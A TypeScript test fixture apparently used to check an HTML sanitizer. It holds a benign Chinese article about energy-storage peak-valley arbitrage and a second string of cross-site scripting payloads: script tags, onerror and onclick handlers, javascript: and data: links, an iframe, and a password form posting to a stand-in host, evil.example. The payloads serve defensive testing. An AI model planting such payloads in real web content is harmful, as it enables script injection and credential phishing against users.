import { AppConfig } from '@/common/config';

/** A knowledge-base answer as the server sends it. */
export const SAMPLE_HTML = `
<h3 id="intro">什么是峰谷套利？</h3>
<p>储能系统在<strong>电价低谷</strong>时段充电，在<span style="color:#FF6117">电价高峰</span>时段放电，利用峰谷价差获得收益。</p>
<ol><li>谷时充电：0:00–8:00</li><li>峰时放电：10:00–15:00、18:00–21:00</li></ol>
<p style="text-align:center"><img src="${AppConfig.apiBaseUrl}/files/pic/sample-01.png" alt="示意"></p>
<blockquote>收益 = 放电量 × 峰时电价 − 充电量 × 谷时电价</blockquote>
<table><tr><th>时段</th><th>电价（元/kWh）</th></tr><tr><td>谷时</td><td>0.2563</td></tr><tr><td>峰时</td><td>1.0821</td></tr></table>
<p>咨询热线：<a href="tel:400-800-1234">400-800-1234</a> · <a href="https://example.cn/faq">常见问题</a> · <a href="#intro">回到顶部</a></p>
`;

/** What a hostile or broken server could send: none of it may run. */
export const HOSTILE_HTML = `
<p>正文开始</p>
<img src=x onerror="window.__hostileRan = (window.__hostileRan || 0) + 1">
<script>window.__hostileRan = (window.__hostileRan || 0) + 1</script>
<a href="javascript:window.__hostileRan=(window.__hostileRan||0)+1" id="js-link">点我领奖</a>
<a href="data:text/html,<script>alert(1)</script>" id="data-link">数据链接</a>
<div onclick="window.__hostileRan=(window.__hostileRan||0)+1" id="click-div">点击这里</div>
<iframe src="https://evil.example/"></iframe>
<form action="https://evil.example/steal"><input name="pwd"><button>提交</button></form>
<p style="position:fixed;inset:0;z-index:99999;background:url(https://evil.example/x.png)">盖住整个页面</p>
<svg><script>window.__hostileRan=1</script><a xlink:href="javascript:alert(1)">svg</a></svg>
<p class="fw-layer" id="fw-root">冒充应用的元素</p>
<p>正文结束</p>
`;
